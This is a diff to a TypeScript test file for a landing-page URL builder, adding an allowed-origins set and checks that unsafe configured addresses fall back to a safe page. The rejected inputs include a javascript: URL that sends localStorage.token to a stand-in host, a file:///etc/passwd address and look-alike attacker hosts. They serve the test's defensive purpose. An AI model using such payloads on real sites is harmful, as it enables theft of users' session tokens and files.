@@ -1,4 +1,3 @@
-// @vitest-environment node
 import {
   getUriLandingPage, landingRequestHeaders, landingStepOf, parseLandingMessage, type LandingAddressInputs,
 } from './landingPage';
@@ -13,6 +12,7 @@ const inputs = (over: Partial<LandingAddressInputs> = {}): LandingAddressInputs 
   isBetaApp: false,
   betaUrl: 'https://beta.kavo.example/kids-club',
   fallbackUrl: 'https://fallback.kavo.example/kids-club',
+  landingOrigins: new Set(['https://www.kavo.example', 'https://kids.kavo.example', 'http://127.0.0.1:8080']),
   membership: NO_MEMBER,
   ...over,
 });
@@ -34,6 +34,24 @@ describe('the landing address', () => {
       'https://www.kavo.example/kids-club?lang=vi&source_app=kavo_app&hasMembership=false&footer=0'],
   ])('%s', (_name, over, expected) => {
     expect(getUriLandingPage(inputs(over))).toBe(expected);
+  });
+
+  it.each([
+    ['a script address', 'javascript:fetch("//x.test/?"+localStorage.token)'],
+    ['a data address', 'data:text/html,<b>hi</b>'],
+    ['a file address', 'file:///etc/passwd'],
+    ['another host', 'https://evil.example/kids-club'],
+    ['a look-alike host', 'https://www.kavo.example.evil.test/kids-club'],
+    ['plain http of a configured host', 'http://www.kavo.example/kids-club'],
+    ['not an address', 'kids-club'],
+  ])('loads the environment\'s own page in place of %s', (_name, landingPageUrl) => {
+    expect(getUriLandingPage(inputs({ membershipSettings: { landingPageUrl } })))
+      .toBe('https://fallback.kavo.example/kids-club?source_app=kavo_app&hasMembership=false&footer=0');
+  });
+
+  it('loads a page of the stand-in site on this machine over plain http', () => {
+    expect(getUriLandingPage(inputs({ membershipSettings: { landingPageUrl: 'http://127.0.0.1:8080/site/main/kids-club' } })))
+      .toBe('http://127.0.0.1:8080/site/main/kids-club?source_app=kavo_app&hasMembership=false&footer=0');
   });
 });
 
